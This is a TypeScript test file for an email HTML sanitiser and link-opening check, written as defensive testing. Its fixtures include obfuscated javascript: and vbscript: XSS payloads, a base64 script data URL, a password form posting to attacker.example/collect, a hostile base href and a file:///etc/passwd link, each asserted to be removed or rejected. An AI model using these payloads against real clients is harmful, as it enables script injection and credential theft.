/*
 * Exercises how mail markup is cleaned for display and which tapped addresses may open. Markup
 * goes through sanitizeInto or sanitizeToFragment, and the assertions read back the resulting DOM
 * instead of the returned string. The shared cases run once per sanitiser path, chosen with
 * forceSanitizerPath, which sets module-level state that is reset after each test. A second group
 * pins what the DOMPurify path alone keeps, removes and unwraps. The last table needs no DOM,
 * because the link check works on plain strings.
 */
import { forceSanitizerPath, isOpenableLink, openableLink, sanitizeInto, sanitizeToFragment } from './sanitize';

/**
 * The target is never attached to the page; sanitizeInto takes the document from
 * target.ownerDocument, so a detached div is enough.
 */
const render = (html: string): HTMLElement => {
  const target = document.createElement('div');
  sanitizeInto(target, html);
  return target;
};

/**
 * The rows fail for different reasons in the URL walk. A leading blank or an inner tab is dropped
 * by the URL parser, so the protocol reads as javascript: and is not in the shown schemes. U+2028,
 * a no-break space or a control character inside the scheme is not dropped, so new URL() throws
 * without a base and the address goes as unparsable.
 */
const SCRIPT_URLS = [
  '<a href=" javascript:alert(1)">a</a>',
  '<a href="\u2028javascript:alert(1)">a</a>',
  '<a href="&#xA0;javascript:alert(1)">a</a>',
  '<a href="jav&#x09;ascript:alert(1)">a</a>',
  '<a href="java\u0003script:alert(1)">a</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>',
  '<a href="vbscript:msgbox(1)">a</a>',
  '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">x</button></form>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<img src="javascript:alert(1)" srcset="https://ok.example/a.png 1x, javascript:alert(1) 2x">',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<video poster="javascript:alert(1)"></video>',
];

/** Every address attribute left in the rendered markup, with the address it holds. */
const addresses = (root: Element): string[] =>
  [...root.querySelectorAll('*')].flatMap((element) =>
    [...element.attributes]
      .filter((a) => /^(href|src|srcset|action|formaction|poster|background)$/.test(a.localName))
      .map((a) => `${a.localName}=${a.value}`),
  );

describe('sanitising a body', () => {
  // The forced path outlives a test because it is a module variable; undefined gives the choice
  // back to detection.
  afterEach(() => forceSanitizerPath(undefined));

  describe.each([
    [
      'the fallback',
      () => {
        forceSanitizerPath('fallback');
      },
    ],
    [
      // jsdom has no built-in sanitiser: a stand-in that keeps every address shows that the walk alone
      // removes the script URLs the browser's safe baseline lets through.
      'the built-in path, after a baseline that keeps every address',
      () => {
        forceSanitizerPath('builtin');
        const proto = Element.prototype as unknown as { setHTML?: (html: string) => void };
        // Ignores the options argument, so REMOVED and UNWRAPPED have no effect here. Forms stay
        // in the output and only their address attributes are taken off by the walk.
        proto.setHTML = function (this: Element, html: string) {
          this.innerHTML = html.replace(/<script[\s\S]*?<\/script>/gi, '');
        };
        // Without the removal the method would stay on the shared prototype, and sanitizerPath()
        // would detect a built-in sanitiser in later tests.
        onTestFinished(() => {
          delete proto.setHTML;
        });
      },
    ],
  ])('through %s', (_path, arrange) => {
    // Runs before each test, not once per group, because the stub and the forced path are both
    // undone when a test ends.
    beforeEach(arrange);

    it.each(SCRIPT_URLS)('leaves no script address in %s', (html) => {
      // Addresses of srcset are left out of this list and covered by the text match below. In the
      // mixed row the first candidate passes and the second, javascript:alert(1), does not;
      // srcsetIsShown needs every candidate to pass, so the whole attribute goes.
      expect(
        addresses(render(html)).filter((a) => !a.startsWith('srcset=') && !a.includes('https://ok.example')),
      ).toEqual([]);
      expect(render(html).innerHTML).not.toMatch(/javascript|vbscript|data:text/i);
    });

    it('keeps addresses a mail may show', () => {
      const shown = render(
        '<a href="https://x.example/a?b=1">w</a><a href="mailto:a@x.example">m</a><a href="tel:+4912">t</a>' +
          '<img src="cid:logo@x"><img src="data:image/png;base64,iVBORw0KGgo=" srcset="https://x.example/1.png 1x, https://x.example/2.png 2x">',
      );
      // The order is document order, then attribute order within an element. The data: picture
      // stays because its pathname begins with image/, while the data:text/html row above is
      // dropped by the same test.
      expect(addresses(shown)).toEqual([
        'href=https://x.example/a?b=1',
        'href=mailto:a@x.example',
        'href=tel:+4912',
        'src=cid:logo@x',
        'src=data:image/png;base64,iVBORw0KGgo=',
        'srcset=https://x.example/1.png 1x, https://x.example/2.png 2x',
      ]);
    });

    // new URL() gets no base, so "settings/security", "logo.png" and "#top" all throw and count as
    // not shown. In-page anchors are lost by this rule too.
    it('drops relative addresses, which would resolve against the app', () => {
      expect(addresses(render('<a href="settings/security">s</a><img src="logo.png"><a href="#top">t</a>'))).toEqual(
        [],
      );
    });
  });

  describe('through the fallback', () => {
    beforeEach(() => forceSanitizerPath('fallback'));

    it("keeps markup, inline styles and the inliner's leading style element with its @media rule", () => {
      const shown = render(
        '<style>@media (max-width: 400px) { p { color: blue } }</style><p style="color: red" class="x">a<b>b</b></p>',
      );
      // Depends on FORCE_BODY: a style element at the very start of the markup would otherwise be
      // dropped before the assertion could find it.
      expect(shown.querySelector('style')?.textContent).toContain('@media (max-width: 400px)');
      expect(shown.querySelector('p')?.outerHTML).toBe('<p style="color: red" class="x">a<b>b</b></p>');
    });

    it('removes scripts, handlers, meta, link, base and embeds, and unwraps forms', () => {
      const shown = render(
        '<script>alert(1)</script><img src="https://x.example/a.png" onerror="alert(2)"><meta http-equiv="refresh" content="0;url=https://x">' +
          '<link rel="stylesheet" href="https://x/s.css"><base href="https://attacker.example/"><iframe src="https://x"></iframe>' +
          '<object data="https://x"></object><form action="https://attacker.example/collect"><p>Confirm</p><input name="password"><button>Send</button></form>',
      );
      // Shows the two kinds of removal side by side. The input disappears outright, whereas form
      // and button are forbidden without their contents being forbidden, so the paragraph and the
      // word "Send" survive in their old order.
      expect(shown.innerHTML).toBe('<img src="https://x.example/a.png"><p>Confirm</p>Send');
    });

    it('gives a fragment of the document it is asked for', () => {
      // A second document makes the adoption visible: with the global document, nodes left in the
      // wrong one could go unnoticed.
      const doc = document.implementation.createHTMLDocument('editor');
      const fragment = sanitizeToFragment('<p onclick="x()">a</p><script>1</script>', doc);
      expect(fragment.ownerDocument).toBe(doc);
      const holder = doc.createElement('div');
      holder.append(fragment);
      expect(holder.innerHTML).toBe('<p>a</p>');
    });
  });
});

describe('which taps open a link', () => {
  it.each([
    ['https://x.example/a', 'https://x.example/a'],
    ['HTTP://X.example', 'http://x.example/'],
    ['mailto:a@x.example?subject=Hi', 'mailto:a@x.example?subject=Hi'],
    ['tel:+49 30 1234', 'tel:+49 30 1234'],
    [' https://x.example', 'https://x.example/'],
    [' javascript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['data:image/png;base64,AAAA', null],
    ['cid:logo', null],
    ['file:///etc/passwd', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['relative/path', null],
    ['', null],
    [null, null],
  ])('%j opens %j', (url, opened) => {
    expect(openableLink(url)).toBe(opened);
    expect(isOpenableLink(url)).toBe(opened !== null);
  });
});
